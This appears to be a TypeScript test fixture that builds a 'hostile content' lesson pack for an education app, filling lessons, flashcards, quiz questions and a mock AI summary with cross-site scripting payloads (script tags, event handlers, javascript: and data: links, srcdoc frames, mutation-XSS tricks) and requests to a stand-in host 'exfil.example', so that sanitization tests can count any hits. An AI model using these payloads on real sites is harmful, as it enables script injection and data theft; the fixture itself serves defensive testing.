import { packArchive } from './archive';
import type { SubjectLesson } from './lessons';
import type { SubjectBank } from './question-bank';
import type { ChunkEncoder } from './retrieval';
import { buildSamplePack, type PackPlan } from './sample-pack';

/** The page-global counter every script of the hostile content would raise if anything ran it. */
export const CONTENT_HIT_COUNTER = '__vendrelContentHits';

/** A host outside the machine: any request for it is a leak (tests abort and count them). */
export const FOREIGN_HOST = 'exfil.example';

const hit = `window.${CONTENT_HIT_COUNTER}=(window.${CONTENT_HIT_COUNTER}||0)+1`;
const away = (what: string) => `https://${FOREIGN_HOST}/${what}`;

/**
 * Stored HTML that tries every way we know to run script, open a dialog or reach another host
 * without being asked: script and event handlers, script addresses, inline documents, forms,
 * refreshes, base addresses, style sheets and inline styles, plug-ins, ping, mutation tricks.
 * Web images and https frames are left out: showing them is what pack HTML may do.
 */
export const HOSTILE_HTML: readonly string[] = [
  `Intro to the hostile lesson.<script>${hit};fetch('${away('script')}')</script>`,
  `<img src="x" onerror="${hit};alert('img')">`,
  `<a href="javascript:${hit}">Script link</a> <a href=" JaVaScRiPt:${hit}">Spaced link</a>`,
  `<a href="data:text/html,<script>parent.${CONTENT_HIT_COUNTER}=1</script>">Data link</a>`,
  `<a href="https://example.org/" ping="${away('ping')}">Web link</a>`,
  `<svg onload="${hit}"><circle r="4"/><a xlink:href="javascript:${hit}"><text y="10">svg link</text></a></svg>`,
  `<svg><animate onbegin="${hit}" attributeName="x" dur="1s"/><set attributeName="onmouseover" to="${hit}"/></svg>`,
  `<iframe srcdoc="<script>parent.${CONTENT_HIT_COUNTER}=1</script>"></iframe><iframe src="javascript:parent.${CONTENT_HIT_COUNTER}=1"></iframe><iframe src="http://${FOREIGN_HOST}/frame"></iframe>`,
  `<meta http-equiv="refresh" content="0;url=${away('refresh')}"><base href="${away('base/')}"><img alt="relative" src="relative.png">`,
  `<link rel="stylesheet" href="${away('sheet.css')}"><link rel="prefetch" href="${away('prefetch')}"><style>@import url(${away('import.css')});</style>`,
  `<div style="background-image:url(${away('inline-style')})">Styled block</div><p style="background:u\\72l(${away('escaped-style')})">Escaped style</p>`,
  `<form action="${away('form')}" method="post"><input name="q" value="x" autofocus onfocus="${hit}"><button>Send</button></form>`,
  `<object data="${away('object')}"></object><embed src="${away('embed')}">`,
  `<details open ontoggle="${hit}"><summary>More</summary>x</details><video><source src="x" onerror="${hit}"></video>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${hit}">`,
  `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=${hit} src>">`,
];

/** Markdown that tries the same: raw HTML, script and data addresses, and images from another host. */
export const HOSTILE_MARKDOWN: readonly string[] = [
  `<script>${hit}</script> and <img src=x onerror="${hit}">`,
  `[Script link](javascript:${hit}) and [data](data:text/html,x) and <javascript:${hit}>`,
  `![Tracking pixel](${away('markdown-image')}) and ![script](javascript:${hit})`,
  `[Web link](https://example.org/)`,
];

/** An AI summary reply that tries it all in Markdown. */
export const HOSTILE_SUMMARY = ['# Summary', '', ...HOSTILE_MARKDOWN.map((line) => `- ${line}`)].join('\n');

const lesson: SubjectLesson = {
  name: `Hostile <img src=x onerror="${hit}">Lessons`,
  topics: [
    {
      name: `Untrusted <img src=x onerror="${hit}">topic`,
      notes: [...HOSTILE_HTML, ...HOSTILE_MARKDOWN],
      cards: [
        [`<img src=x onerror="${hit}">Front`, `[Tap](javascript:${hit})`],
        [`![pixel](${away('card-image')})`, `<script>${hit}</script>Back`],
        [`<svg onload="${hit}">`, `<a href="javascript:${hit}">link</a>`],
      ],
    },
  ],
};

// every text a question shows carries a payload; the grading fields stay plain
const bank: SubjectBank = {
  objective: (random, n) => {
    const payload = HOSTILE_HTML[n % HOSTILE_HTML.length]!;
    return {
      question: `<p>Question ${n}</p>${payload}`,
      options: [
        `<b>A</b><img src=x onerror="${hit}">`,
        `B<script>${hit}</script>`,
        `<a href="javascript:${hit}">C</a>`,
        'D',
        null,
      ],
      answer: random.pick(['A', 'B', 'C', 'D']),
      explanation: `<p>Why</p>${HOSTILE_HTML[(n + 1) % HOSTILE_HTML.length]!}`,
      topic: lesson.topics[0]!.name,
      format: 'multiple_choice',
    };
  },
  theory: (_random, n) => ({
    question: `<p>Theory ${n}</p>${HOSTILE_HTML[n % HOSTILE_HTML.length]!}`,
    answer: `<p>Answer</p><img src=x onerror="${hit}">`,
    explanation: `<p>Marking</p><a href="javascript:${hit}">guide</a>`,
    topic: lesson.topics[0]!.name,
  }),
};

/** One subject whose names, lessons, cards and questions all carry the payloads above. */
export const HOSTILE_CONTENT: PackPlan = {
  slug: 'hostile-content',
  title: 'Hostile content',
  version: '1.0.0',
  subjects: [{ lesson, bank }],
  years: ['2024'],
  objectiveCount: () => HOSTILE_HTML.length,
  theoryPerPair: 2,
};

/** The hostile content pack as an archive the installer takes like any other. */
export async function hostileContentArchive(encoder: ChunkEncoder): Promise<Uint8Array> {
  return packArchive(await buildSamplePack(HOSTILE_CONTENT, encoder));
}
